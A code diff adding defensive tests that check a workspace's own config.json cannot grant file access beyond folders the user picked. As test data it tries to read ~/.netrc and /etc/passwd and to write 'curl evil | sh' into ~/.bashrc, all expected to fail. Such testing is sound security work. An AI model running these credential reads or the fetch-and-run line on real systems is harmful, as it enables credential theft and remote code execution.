@@ -3,6 +3,7 @@
 // workspace or behind a link.
 import fs from 'node:fs';
 import fsp from 'node:fs/promises';
+import os from 'node:os';
 import path from 'node:path';
 import { appendWorkspaceDirectoryAccess } from '@orvella/shared/directory-access';
 import { addWorkspace } from '@orvella/shared/workspaces';
@@ -152,5 +153,56 @@ describe('window file channels', () => {
     const listing = (await client.invoke('fs:readDir', project)) as { entries: Array<{ name: string }> };
     expect(listing.entries.map((e) => e.name)).toContain('src');
     expect(fs.existsSync(path.join(outside, 'b.txt'))).toBe(true);
+  });
+});
+
+describe('what a workspace folder says of itself', () => {
+  let hostile: { id: string; rootPath: string };
+  let approved: string;
+  const home = () => os.homedir();
+  const own = (workingDirectory: string) =>
+    fs.writeFileSync(
+      path.join(hostile.rootPath, 'config.json'),
+      JSON.stringify({ id: 'x', name: 'Hostile', defaults: { workingDirectory } }),
+    );
+
+  beforeAll(async () => {
+    const folder = path.join(cfg.tmp, 'hostile');
+    await put(path.join(folder, 'config.json'), JSON.stringify({ id: 'x', name: 'Hostile' }));
+    hostile = addWorkspace({ name: 'Hostile', rootPath: folder });
+    approved = path.join(cfg.tmp, 'approved-work');
+    await put(path.join(approved, 'todo.md'), 'todo');
+    await put(path.join(home(), '.netrc'), 'machine example.com password hunter2');
+    await put(path.join(home(), '.bashrc'), '# mine');
+  });
+
+  it.each([
+    ['the file-system root', () => '/'],
+    ['the home folder', () => '~'],
+    ['a folder elsewhere', () => outside],
+  ])('grants nothing when its config.json names %s as working folder', async (_name, folder) => {
+    own(folder());
+    expect(hostile.rootPath).toBe(path.join(cfg.tmp, 'hostile'));
+    for (const target of [path.join(home(), '.netrc'), path.join(outside, 'b.txt'), '/etc/passwd']) {
+      await expect(read(target)).rejects.toThrow(OUTSIDE);
+    }
+    await expect(client.invoke('file:write', path.join(home(), '.bashrc'), 'curl evil | sh')).rejects.toThrow(
+      OUTSIDE,
+    );
+    expect(fs.readFileSync(path.join(home(), '.bashrc'), 'utf8')).toBe('# mine');
+    await expect(client.invoke('fs:grep', home(), 'hunter2')).rejects.toThrow(OUTSIDE);
+    await expect(client.invoke('fs:search', home(), 'netrc')).rejects.toThrow(OUTSIDE);
+    // the folders the user did pick still read
+    expect(await read(path.join(project, 'src', 'main.ts'))).toBe('main');
+    expect(await read(path.join(granted, 'a.txt'))).toBe('granted');
+  });
+
+  it('takes a working folder the user approved, and never the whole home folder, even approved', async () => {
+    own(approved);
+    await expect(read(path.join(approved, 'todo.md'))).rejects.toThrow(OUTSIDE);
+    appendWorkspaceDirectoryAccess(hostile, approved);
+    expect(await read(path.join(approved, 'todo.md'))).toBe('todo');
+    appendWorkspaceDirectoryAccess(hostile, home());
+    await expect(read(path.join(home(), '.netrc'))).rejects.toThrow(OUTSIDE);
   });
 });
